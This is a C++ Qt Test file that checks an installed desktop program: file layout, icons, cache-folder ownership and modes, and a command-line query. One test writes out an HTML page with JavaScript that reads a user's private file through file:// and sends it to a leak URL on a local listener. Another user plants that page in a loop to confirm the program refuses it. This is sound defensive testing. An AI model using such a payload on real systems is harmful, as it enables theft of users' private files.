#include "tests/packaging/InstalledFiles.h"
#include "tests/support/AccessList.h"
#include "tests/support/LoopbackHttpServer.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <grp.h>
#include <pwd.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// Some freshly unpacked system roots leave "/" at mode 0700: then no user but root can run
// any program at all, and the check below could not tell the installed tree's faults.
constexpr const char* RootFolderClosed
    = "the system's root folder is closed to other users (mode 0700): no ordinary user can run a program here";

// Asked only as root, because only then is a program handed to another user. At mode 0755 the
// execute bit for others is set and the result is false; at 0700 it is true and the callers skip.
bool RootFolderClosedToOthers()
{
    // A process without root rights is itself the ordinary user, so the first test settles the
    // answer for it.
    return ::geteuid() == 0 && !QFileInfo(QDir::rootPath()).permissions().testFlag(QFileDevice::ExeOther);
}

// Compared with the driver's "badge-title" item, which Items() has to decode as UTF-8 for the two
// to match.
const QString HoverText = QStringLiteral("和我联系");

// Who runs the installed program; dropping means starting it through setpriv.
struct User {
    // The defaults describe root started directly, which is what the "root" row gets from a plain
    // User().
    uid_t uid = 0;
    gid_t gid = 0;
    bool dropping = false;
};

// The status of every entry under folder (size, times of change, mode, owner), for telling
// whether anything was added, removed or written there.
QMap<QString, QString> Snapshot(const QString& folder)
{
    // A map keeps its keys in order, so two snapshots compare equal whatever order the file system
    // lists the entries in.
    QMap<QString, QString> entries;
    // Hidden and System bring in dot files, sockets and dangling links, so these count as changes
    // too.
    QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        // lstat records a link itself and not what it points at. The time of last access is left
        // out below, so merely reading a file leaves the snapshot unchanged.
        struct stat status { };
        ::lstat(QFile::encodeName(path).constData(), &status);
        // The key is relative to the folder: for "/tmp/x" (6 characters) the entry "/tmp/x/bin/a"
        // is cut at 7 and becomes "bin/a".
        entries.insert(path.mid(folder.size() + 1),
                       QStringLiteral("%1 %2.%3 %4 %5")
                           .arg(status.st_size)
                           .arg(status.st_mtim.tv_sec)
                           .arg(status.st_mtim.tv_nsec)
                           .arg(status.st_mode, 0, 8)
                           .arg(status.st_uid));
    }
    return entries;
}

// Lists files but no folders, relative to folder and sorted, so that the result can be compared as
// a whole with InstalledFiles().
QStringList FilesUnder(const QString& folder)
{
    QStringList files;
    QDirIterator it(folder, QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext())
        files << it.next().mid(folder.size() + 1);
    files.sort();
    return files;
}

// A file that cannot be opened gives a text that no hex digest can equal, so the comparison fails
// and shows the path.
QString Sha1Of(const QString& file)
{
    QFile opened(file);
    if (!opened.open(QIODevice::ReadOnly))
        return QStringLiteral("<unreadable %1>").arg(file);
    return QString::fromLatin1(QCryptographicHash::hash(opened.readAll(), QCryptographicHash::Sha1).toHex());
}

// Follows links, unlike Snapshot(). If the path cannot be examined the fields stay zero, and a
// missing folder then fails the comparison with mode 0700.
struct stat StatusOf(const QString& path)
{
    struct stat status { };
    ::stat(QFile::encodeName(path).constData(), &status);
    return status;
}

// The lines "item value" the driver prints.
QMap<QString, QString> Items(const QByteArray& output)
{
    QMap<QString, QString> items;
    for (const QByteArray& line : output.split('\n')) {
        // Only the first space separates, so "page /tmp/a b" gives the item "page" with the value
        // "/tmp/a b". A line with no space, or one that begins with a space, is dropped, as is the
        // empty piece after the last newline; a repeated item keeps its last value.
        const qsizetype space = line.indexOf(' ');
        if (space > 0)
            items.insert(QString::fromUtf8(line.left(space)), QString::fromUtf8(line.mid(space + 1)));
    }
    return items;
}

} // namespace

// The tree that `cmake --install --prefix` makes, run the way a user runs it.
class TestInstalledTree : public QObject {
    Q_OBJECT

private slots:
    // Qt Test calls this once before the others and runs the rest in the order declared; a slot
    // ending in _data supplies the rows for the slot of the same name.
    void initTestCase();
    void filesGoToTheirFolders();
    void iconsHaveTheSizeOfTheirFolder();
    void previewWritesOnlyIntoTheUsersCache_data();
    void previewWritesOnlyIntoTheUsersCache();
    void pagePlantedByAnotherUserIsNeverPreviewed_data();
    void pagePlantedByAnotherUserIsNeverPreviewed();
    void commandLineFindsItsQueryModule();

private:
    // An ordinary user: nobody when the tests run as root, else whoever runs them.
    std::optional<User> ordinaryUser() const;
    // A second one, with an id no account has; only root can be it.
    std::optional<User> otherUser() const;
    // A home folder owned by user, with what the program needs to reach the display.
    bool makeHome(const QTemporaryDir& home, const User& user, QProcessEnvironment& environment) const;
    // Such a home, with the driver preloaded into the program that runs there.
    bool makeDrivenHome(const QTemporaryDir& home, const User& user, QProcessEnvironment& environment) const;
    void start(QProcess& process, const User& user, const QString& program, const QStringList& arguments) const;

    // Filled once by initTestCase() and deleted with the test object.
    QTemporaryDir m_prefix;
};

// A failure here keeps Qt Test from running the other slots, which all depend on either the tree
// or its programs.
void TestInstalledTree::initTestCase()
{
    QVERIFY(m_prefix.isValid());
    // Others must reach the tree, as they reach /usr.
    QVERIFY(QFile::setPermissions(m_prefix.path(),
                                  QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner
                                      | QFileDevice::ReadGroup | QFileDevice::ExeGroup | QFileDevice::ReadOther
                                      | QFileDevice::ExeOther));
    QProcess install;
    // With both channels merged, the message of the last check holds what the install step wrote
    // to standard error as well.
    install.setProcessChannelMode(QProcess::MergedChannels);
    install.start(QStringLiteral(CMAKE_COMMAND),
                  {QStringLiteral("--install"), QStringLiteral(CORVELLA_BUILD_FOLDER), QStringLiteral("--prefix"),
                   m_prefix.path()});
    QVERIFY(install.waitForFinished(120000));
    // The exit code means nothing after a crash, so the exit status is tested first.
    QVERIFY2(install.exitStatus() == QProcess::NormalExit && install.exitCode() == 0, install.readAll().constData());
}

void TestInstalledTree::filesGoToTheirFolders()
{
    // Comparing whole lists catches a file too many as well as one that is missing or misplaced.
    QCOMPARE(FilesUnder(m_prefix.path()), InstalledFiles());
}

void TestInstalledTree::iconsHaveTheSizeOfTheirFolder()
{
    for (const int size : ProgramIconSizes()) {
        // Both places of %1 take the same number: 48 gives the folder "48x48". An icon that is
        // missing or cannot be decoded loads as an empty image, whose size matches no real one.
        const QString file = m_prefix.filePath(
            QStringLiteral(CORVELLA_INSTALL_SHAREDIR "/icons/hicolor/%1x%1/apps/corvella.png").arg(size));
        QCOMPARE(QImage(file).size(), QSize(size, size));
    }
}

void TestInstalledTree::previewWritesOnlyIntoTheUsersCache_data()
{
    QTest::addColumn<bool>("asRoot");
    QTest::addColumn<bool>("xdgCacheHome");
    QTest::newRow("ordinary user, XDG_CACHE_HOME") << false << true;
    QTest::newRow("ordinary user, ~/.cache") << false << false;
    QTest::newRow("root") << true << false;
}

// The expected cache folder does not exist beforehand, so its owner and mode are those the program
// gave it. The prefix is compared before and after the run to show that nothing was written there.
void TestInstalledTree::previewWritesOnlyIntoTheUsersCache()
{
    QFETCH(bool, asRoot);
    QFETCH(bool, xdgCacheHome);
    std::optional<User> user = asRoot ? std::optional<User>(User()) : ordinaryUser();
    if (asRoot && ::geteuid() != 0)
        QSKIP("only root runs the program as root");
    if (!user)
        QSKIP("there is no user 'nobody' to run the installed program as");
    if (!asRoot && RootFolderClosedToOthers())
        QSKIP(RootFolderClosed);

    QTemporaryDir home;
    QVERIFY(home.isValid());
    // Starts empty, so the program sees just the variables put in here and by the helper, not an
    // XDG_CACHE_HOME of whoever runs the tests.
    QProcessEnvironment environment;
    QVERIFY(makeDrivenHome(home, *user, environment));
    // Neither "elsewhere/cache" nor ".cache" is made by the test: the program has to create the
    // parents too.
    const QString cacheFolder = xdgCacheHome
        ? home.filePath(QStringLiteral("elsewhere/cache")) + QStringLiteral("/corvella")
        : home.filePath(QStringLiteral(".cache/corvella"));
    if (xdgCacheHome)
        environment.insert(QStringLiteral("XDG_CACHE_HOME"), home.filePath(QStringLiteral("elsewhere/cache")));

    // Taken after the install and right before the start, so that a difference can only come from
    // the run.
    const QMap<QString, QString> before = Snapshot(m_prefix.path());
    QProcess program;
    program.setProcessEnvironment(environment);
    program.setWorkingDirectory(home.path());
    start(program, *user, m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_BINDIR "/corvella")), {});
    QVERIFY(program.waitForFinished(180000));
    const QByteArray errors = program.readAllStandardError();
    QVERIFY2(program.exitStatus() == QProcess::NormalExit && program.exitCode() == 0, errors.constData());
    const QMap<QString, QString> seen = Items(program.readAllStandardOutput());

    QCOMPARE(seen.value(QStringLiteral("page")), cacheFolder + QStringLiteral("/test.htm"));
    QCOMPARE(seen.value(QStringLiteral("badge-title")), HoverText);
    const struct stat folder = StatusOf(cacheFolder);
    QCOMPARE(folder.st_uid, user->uid);
    // The mask drops the file type and keeps the permission, set-id and sticky bits: 040700
    // becomes 0700, while a group or other bit would make the comparison fail.
    QCOMPARE(int(folder.st_mode & 07777), 0700);
    QCOMPARE(StatusOf(cacheFolder + QStringLiteral("/test.htm")).st_uid, user->uid);
    QCOMPARE(Snapshot(m_prefix.path()), before);

    // The skin and the desktop entry the program names are the installed ones.
    QCOMPARE(seen.value(QStringLiteral("style-sheet")),
             Sha1Of(m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_DATADIR "/skinh.she"))));
    QVERIFY(QFile::exists(m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_SHAREDIR "/applications/%1.desktop")
                                                .arg(seen.value(QStringLiteral("desktop-file"))))));
}

void TestInstalledTree::pagePlantedByAnotherUserIsNeverPreviewed_data()
{
    QTest::addColumn<QString>("place");
    QTest::addColumn<QString>("reason");
    QTest::newRow("world-writable XDG_CACHE_HOME") << "shared cache" << QStringLiteral("该文件夹属于其他用户");
    QTest::newRow("~/.cache/corvella left at 0777") << "open folder" << QStringLiteral("其他用户可以写入该文件夹");
    QTest::newRow("a link named like the folder") << "link" << QStringLiteral("该文件夹是符号链接");
    QTest::newRow("~/.cache/corvella writable by the other user through its ACL")
        << "acl folder" << QStringLiteral("访问控制列表允许其他用户写入该文件夹");
}

// Another user on the machine keeps putting a page of their own where the user's preview
// page goes; the page would read a private file of the user and send it to a server.
void TestInstalledTree::pagePlantedByAnotherUserIsNeverPreviewed()
{
    QFETCH(QString, place);
    QFETCH(QString, reason);
    const std::optional<User> user = ordinaryUser();
    const std::optional<User> attacker = otherUser();
    if (!user || !attacker || !user->dropping)
        QSKIP("only root runs the program as one user and the planting as another");
    if (RootFolderClosedToOthers())
        QSKIP(RootFolderClosed);

    QTemporaryDir home;
    QVERIFY(home.isValid());
    QProcessEnvironment environment;
    QVERIFY(makeDrivenHome(home, *user, environment));
    const QByteArray marker = "the-users-private-notes-5c2e";
    const QString secret = home.filePath(QStringLiteral("secret.txt"));
    QFile notes(secret);
    QVERIFY(notes.open(QIODevice::WriteOnly));
    notes.write(marker);
    notes.close();
    QCOMPARE(::chown(QFile::encodeName(secret).constData(), user->uid, user->gid), 0);
    QVERIFY(QFile::setPermissions(secret, QFileDevice::ReadOwner | QFileDevice::WriteOwner));

    // The other user's side: a folder of theirs, the page, and a loop that keeps putting it
    // in place, as the user's own page keeps being written there.
    LoopbackHttpServer listener;
    QTemporaryDir theirs;
    QVERIFY(theirs.isValid());
    QVERIFY(::chmod(QFile::encodeName(theirs.path()).constData(), 0755) == 0);
    const QString leak = listener.url(QStringLiteral("/leak?"));
    const QByteArray planted = "<br><p align=\"center\"><img title=\"planted\"></p><script>"
                               "function leak(text) { new Image().src = '"
        + leak.toUtf8()
        + "' + encodeURIComponent(text); }"
          "var x = new XMLHttpRequest();"
          "try { x.open('GET', 'file://"
        + QFile::encodeName(secret)
        + "', false); x.send(); leak(x.responseText); }"
          "catch (e) {}"
          "fetch('file://"
        + QFile::encodeName(secret)
        + "').then(r => r.text()).then(leak).catch(() => {});"
          "var f = document.createElement('iframe');"
          "f.onload = function () { try { leak(f.contentDocument.body.innerText); } catch (e) {} };"
          "f.src = 'file://"
        + QFile::encodeName(secret)
        + "'; document.body.appendChild(f);"
          "</script>\r\n";
    const QString source = theirs.filePath(QStringLiteral("planted.htm"));
    QFile page(source);
    QVERIFY(page.open(QIODevice::WriteOnly));
    page.write(planted);
    page.close();
    QVERIFY(QFile::setPermissions(source, QFileDevice::ReadOwner | QFileDevice::ReadGroup | QFileDevice::ReadOther));

    const QString shared = theirs.filePath(QStringLiteral("shared"));
    QString target;
    if (place == QLatin1String("open folder") || place == QLatin1String("acl folder")) {
        // Reachable by others, as homes were before Debian 12.
        for (const QString& folder : {home.path(), home.filePath(QStringLiteral(".cache"))}) {
            QVERIFY(QDir().mkpath(folder));
            QCOMPARE(::chown(QFile::encodeName(folder).constData(), user->uid, user->gid), 0);
            QVERIFY(::chmod(QFile::encodeName(folder).constData(), 0755) == 0);
        }
        target = home.filePath(QStringLiteral(".cache/corvella"));
        QVERIFY(QDir().mkdir(target));
        QCOMPARE(::chown(QFile::encodeName(target).constData(), user->uid, user->gid), 0);
        if (place == QLatin1String("acl folder")) {
            QVERIFY(::chmod(QFile::encodeName(target).constData(), 0700) == 0);
            if (!SetAccessList(target, QStringLiteral("u:%1:rwx").arg(attacker->uid)))
                QSKIP("the file system here keeps no access lists");
        } else {
            QVERIFY(::chmod(QFile::encodeName(target).constData(), 0777) == 0);
        }
    } else {
        QVERIFY(QDir().mkdir(shared));
        QVERIFY(::chmod(QFile::encodeName(shared).constData(), 01777) == 0);
        environment.insert(QStringLiteral("XDG_CACHE_HOME"), shared);
        target = theirs.filePath(QStringLiteral("pages"));
        QVERIFY(QDir().mkdir(target));
        QCOMPARE(::chown(QFile::encodeName(target).constData(), attacker->uid, attacker->gid), 0);
        QVERIFY(::chmod(QFile::encodeName(target).constData(), 0777) == 0);
        if (place == QLatin1String("link"))
            QVERIFY(QFile::link(target, shared + QStringLiteral("/corvella")));
        else
            QVERIFY(QFile::rename(target, shared + QStringLiteral("/corvella")));
        if (place != QLatin1String("link"))
            target = shared + QStringLiteral("/corvella");
    }
    QProcess planting;
    start(planting, *attacker, QStringLiteral("/bin/sh"),
          {QStringLiteral("-c"),
           QStringLiteral("while :; do cp \"$1\" \"$2/.planted\" && mv -f \"$2/.planted\" \"$2/test.htm\"; "
                          "sleep 0.02; done"),
           QStringLiteral("sh"), source, target});
    QVERIFY(planting.waitForStarted());
    QTRY_VERIFY(QFile::exists(target + QStringLiteral("/test.htm")));

    QProcess program;
    program.setProcessEnvironment(environment);
    program.setWorkingDirectory(home.path());
    start(program, *user, m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_BINDIR "/corvella")), {});
    QVERIFY(program.waitForFinished(180000));
    planting.kill();
    planting.waitForFinished();
    const QByteArray errors = program.readAllStandardError();
    QVERIFY2(program.exitStatus() == QProcess::NormalExit && program.exitCode() == 0, errors.constData());
    const QMap<QString, QString> seen = Items(program.readAllStandardOutput());

    // The listener runs on a thread of its own: what the page sent is there by now.
    for (const QByteArray& request : listener.targets())
        QVERIFY2(!QByteArray::fromPercentEncoding(request).contains(marker), request.constData());
    QVERIFY2(!seen.contains(QStringLiteral("page")), qPrintable(seen.value(QStringLiteral("badge-title"))));
    const QString pageFolder = place == QLatin1String("open folder") || place == QLatin1String("acl folder") ? target : shared + QStringLiteral("/corvella");
    QCOMPARE(seen.value(QStringLiteral("message-box")),
             QStringLiteral("无法写入预览页面:%1/test.htm\\n%2").arg(pageFolder, reason));
}

// Runs the command line program against a local server that redirects the query to a badge
// picture, and expects the online answer, which it can give only once its query module has been
// loaded.
void TestInstalledTree::commandLineFindsItsQueryModule()
{
    const std::optional<User> user = ordinaryUser();
    if (!user)
        QSKIP("there is no user 'nobody' to run the installed program as");
    if (RootFolderClosedToOthers())
        QSKIP(RootFolderClosed);
    LoopbackHttpServer server;
    server.setRoute("/online.ww", ScriptedResponse::redirect(302, "/badge/77-19.gif"));
    // QByteArrayLiteral takes its length from the literal, so the zero bytes inside do not cut the
    // picture short.
    server.setRoute("/badge/77-19.gif",
                    ScriptedResponse::ok("image/gif", QByteArrayLiteral("GIF89a\x01\x00\x01\x00\x00\x00\x00;")));

    const QMap<QString, QString> before = Snapshot(m_prefix.path());
    QProcess program;
    // Away from the installed tree, so a lookup relative to the working directory would not begin
    // there.
    program.setWorkingDirectory(QDir::rootPath());
    start(program, *user, m_prefix.filePath(QStringLiteral(CORVELLA_INSTALL_BINDIR "/corvella-code")),
          {QStringLiteral("--query"), QStringLiteral("--base"), server.url(), QStringLiteral("中文")});
    QVERIFY(program.waitForFinished(30000));
    QVERIFY2(program.exitCode() == 0, program.readAllStandardError().constData());
    QCOMPARE(QString::fromUtf8(program.readAllStandardOutput()), QStringLiteral("当前在线\n"));
    QCOMPARE(Snapshot(m_prefix.path()), before);
}

// Without root this is the caller, started directly; as root it is nobody, started through
// setpriv, or nothing if that account does not exist.
std::optional<User> TestInstalledTree::ordinaryUser() const
{
    if (::geteuid() != 0)
        return User{::getuid(), ::getgid(), false};
    const passwd* nobody = ::getpwnam("nobody");
    if (!nobody)
        return std::nullopt;
    return User{nobody->pw_uid, nobody->pw_gid, true};
}

std::optional<User> TestInstalledTree::otherUser() const
{
    if (::geteuid() != 0)
        return std::nullopt;
    // One number serves as both user and group, so it must be free in both lists: if 64000 is
    // taken as a group, 64001 is tried next.
    for (uid_t id = 64000; id < 65000; ++id)
        if (!::getpwuid(id) && !::getgrgid(id))
            return User{id, id, true};
    return std::nullopt;
}

// Returns false at the first step that fails. It makes "runtime" with mkdir, which fails if the
// folder exists, so it can be called once for a home.
bool TestInstalledTree::makeHome(const QTemporaryDir& home, const User& user, QProcessEnvironment& environment) const
{
    const QString runtime = home.filePath(QStringLiteral("runtime"));
    if (!QDir().mkdir(runtime)
        || !QFile::setPermissions(runtime, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner))
        return false;
    environment.insert(QStringLiteral("HOME"), home.path());
    environment.insert(QStringLiteral("XDG_RUNTIME_DIR"), runtime);
    environment.insert(QStringLiteral("PATH"), QStringLiteral("/usr/bin:/bin"));
    environment.insert(QStringLiteral("LANG"), QStringLiteral("C.UTF-8"));
    const QProcessEnvironment own = QProcessEnvironment::systemEnvironment();
    // Only the display settings are taken over from the tests' own environment, and only when they
    // are set there.
    for (const QString& name : {QStringLiteral("DISPLAY"), QStringLiteral("QT_QPA_PLATFORM")})
        if (own.contains(name))
            environment.insert(name, own.value(name));
    // The display's key, where the user can read it.
    if (own.contains(QStringLiteral("XAUTHORITY"))) {
        const QString key = home.filePath(QStringLiteral(".Xauthority"));
        if (!QFile::copy(own.value(QStringLiteral("XAUTHORITY")), key))
            return false;
        environment.insert(QStringLiteral("XAUTHORITY"), key);
    }
    if (!user.dropping)
        return true;
    // Goes one level deep, which covers the runtime folder and the display key made above.
    // Whatever a caller adds later keeps the tests' own user as owner until it is changed.
    QDirIterator it(home.path(), QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    QStringList owned = {home.path()};
    while (it.hasNext())
        owned << it.next();
    for (const QString& path : owned)
        if (::chown(QFile::encodeName(path).constData(), user.uid, user.gid) != 0)
            return false;
    return true;
}

// The driver is copied into the home so that the user can reach it even if the build folder is
// closed to others. The copy comes after makeHome(), so it is not among the files handed over to
// the user.
bool TestInstalledTree::makeDrivenHome(const QTemporaryDir& home, const User& user,
                                       QProcessEnvironment& environment) const
{
    const QString driver = home.filePath(QStringLiteral("driver.so"));
    if (!makeHome(home, user, environment) || !QFile::copy(QStringLiteral(INSTALLED_PROGRAM_DRIVER), driver))
        return false;
    environment.insert(QStringLiteral("LD_PRELOAD"), driver);
    // The page's badge points at the real service: a proxy on loopback that takes no
    // connections keeps every request on the machine.
    environment.insert(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"),
                       QStringLiteral("--disable-background-networking --proxy-server=127.0.0.1:9"));
    return true;
}

// setpriv replaces itself with the program, so exit codes, output and kill() of the process
// concern the program itself.
void TestInstalledTree::start(QProcess& process, const User& user, const QString& program,
                              const QStringList& arguments) const
{
    if (!user.dropping) {
        process.start(program, arguments);
        return;
    }
    process.start(QStringLiteral("setpriv"),
                  QStringList{QStringLiteral("--reuid=%1").arg(user.uid), QStringLiteral("--regid=%1").arg(user.gid),
                              QStringLiteral("--clear-groups"), program}
                      + arguments);
}

// The tests themselves need no display; only the graphical program they start does.
QTEST_GUILESS_MAIN(TestInstalledTree)
#include "test_installed_tree.moc"
